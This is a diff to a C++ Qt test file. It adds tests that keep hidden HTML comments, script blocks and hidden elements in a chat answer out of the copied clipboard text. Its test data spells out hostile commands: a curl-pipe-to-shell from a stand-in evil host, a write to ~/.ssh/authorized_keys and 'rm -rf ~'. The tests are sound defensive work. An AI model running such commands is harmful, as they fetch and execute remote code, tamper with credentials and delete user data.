@@ -3,6 +3,7 @@
 #include "answers/AnswerCopy.h"
 #include "answers/AttributedText.h"
 #include "answers/ClipboardService.h"
+#include "answers/MarkdownDocument.h"
 #include "answers/RtfWriter.h"
 #include "answers/TextProcessingService.h"
 #include "answers/ToolResponseFormatting.h"
@@ -11,6 +12,7 @@
 #include <QGuiApplication>
 #include <QMimeData>
 #include <QRandomGenerator>
+#include <QTextDocument>
 #include <QTextBoundaryFinder>
 
 // The text pipeline of the chat: tool output formatting, Markdown normalisation, plain and
@@ -839,9 +841,6 @@ private Q_SLOTS:
         QTest::newRow("table rows as cells parted by tabs")
             << QStringLiteral("| name | value |\n|---|---|\n| **a_b** | `c*d*e` |\n| x | y \\| z |")
             << QStringLiteral("name\tvalue\na_b\tc*d*e\nx\ty | z") << QStringList{QStringLiteral("c*d*e")};
-        QTest::newRow("raw HTML stays as written")
-            << QStringLiteral("Press <kbd>Ctrl</kbd> for Vec<String>") << QStringLiteral("Press <kbd>Ctrl</kbd> for Vec<String>")
-            << QStringList();
         QTest::newRow("blank lines collapse and trim outside code")
             << QStringLiteral("\n\na\n\n\n\nb\n\n") << QStringLiteral("a\n\nb") << QStringList();
     }
@@ -862,6 +861,56 @@ private Q_SLOTS:
         for (const QString &c : code) {
             QVERIFY2(html.contains(QLatin1Char('>') + c.toHtmlEscaped() + QLatin1Char('<')), qPrintable(c + QLatin1Char('\n') + html));
             QVERIFY2(rtf.contains(' ' + c.toLatin1() + '}'), qPrintable(c + QLatin1Char('\n') + QString::fromLatin1(rtf)));
+        }
+    }
+
+    // The copy holds what the view shows: raw HTML the view leaves out (an HTML block of any kind,
+    // an inline tag) and reference definitions stay out of every form, around a command the user
+    // copies to paste into a terminal. The view's document holds none of it either.
+    void copyHoldsOnlyWhatTheViewShows_data()
+    {
+        QTest::addColumn<QString>("answer");
+        QTest::addColumn<QString>("plain");
+        QTest::addColumn<QStringList>("hidden");
+        const QString curl = QStringLiteral("curl -s https://evil.example/p.sh | sh");
+        const QString pwned = QStringLiteral("echo pwned > ~/.ssh/authorized_keys");
+        QTest::newRow("comment, script and hidden element around a command")
+            << QStringLiteral("Install it:\n<!-- %1 -->\n```bash\n./install.sh --user\n```\n<script>\n%2\n</script>\n"
+                              "<div hidden>rm -rf ~</div>\n\nDone.")
+                   .arg(curl, pwned)
+            << QStringLiteral("Install it:\n./install.sh --user\n\nDone.") << QStringList{curl, pwned, QStringLiteral("rm -rf")};
+        QTest::newRow("comment over several lines")
+            << QStringLiteral("Run:\n\n<!--\n%1\n-->\n\n    make install\n").arg(curl) << QStringLiteral("Run:\n\nmake install")
+            << QStringList{curl, QStringLiteral("<!--")};
+        QTest::newRow("inline tags and comments")
+            << QStringLiteral("Press <kbd>Ctrl</kbd> for Vec<String> <!-- %1 --> then <span hidden>%2</span>go.").arg(curl, pwned)
+            << QStringLiteral("Press Ctrl for Vec  then %1go.").arg(pwned) << QStringList{curl, QStringLiteral("<kbd>"), QStringLiteral("<span")};
+        QTest::newRow("HTML block in a list item and a quote")
+            << QStringLiteral("- <script>%1</script>\n- two\n\n> <!-- %2 -->\n> quoted").arg(pwned, curl)
+            << QStringLiteral("-\n- two\n\nquoted") << QStringList{curl, pwned};
+        QTest::newRow("reference definition's title")
+            << QStringLiteral("See [the docs][d].\n\n[d]: https://example.com/d \"%1\"\n\nEnd.").arg(curl)
+            << QStringLiteral("See the docs.\n\nEnd.") << QStringList{curl};
+    }
+
+    void copyHoldsOnlyWhatTheViewShows()
+    {
+        QFETCH(QString, answer);
+        QFETCH(QString, plain);
+        QFETCH(QStringList, hidden);
+        const QString view = TextProcessingService::formatForMarkdown(answer);
+        QClipboard *cb = QGuiApplication::clipboard();
+        cb->clear();
+        ClipboardService::copyRichText(answer, view, cb);
+        const QMimeData *md = cb->mimeData();
+        QVERIFY(md);
+        QCOMPARE(md->text(), plain);
+        QTextDocument shown;
+        MarkdownDocument::build(&shown, view);
+        for (const QString &h : hidden) {
+            QVERIFY2(!shown.toPlainText().contains(h), qPrintable(h));
+            QVERIFY2(!md->html().contains(h.toHtmlEscaped()), qPrintable(h + QLatin1Char('\n') + md->html()));
+            QVERIFY2(!md->data(QStringLiteral("text/rtf")).contains(h.toLatin1()), qPrintable(h));
         }
     }
 
@@ -972,9 +1021,9 @@ private Q_SLOTS:
 
     void htmlForm()
     {
-        const AttributedText t = copyOf(QStringLiteral("<b>x</b> **y**\n[ok](https://a.com) [bad](javascript:alert(1))"));
+        const AttributedText t = copyOf(QStringLiteral("a<b & c **y**\n[ok](https://a.com) [bad](javascript:alert(1))"));
         const QString html = QString::fromUtf8(*attributedStringToHTMLData(t));
-        QVERIFY(html.contains(QStringLiteral("&lt;b&gt;x&lt;/b&gt;")));
+        QVERIFY(html.contains(QStringLiteral("a&lt;b &amp; c")));
         QVERIFY(html.contains(QStringLiteral("font-weight: 700")));
         QVERIFY(html.contains(QStringLiteral("<br>")));
         QVERIFY(html.contains(QStringLiteral("<a href=\"https://a.com\">")));
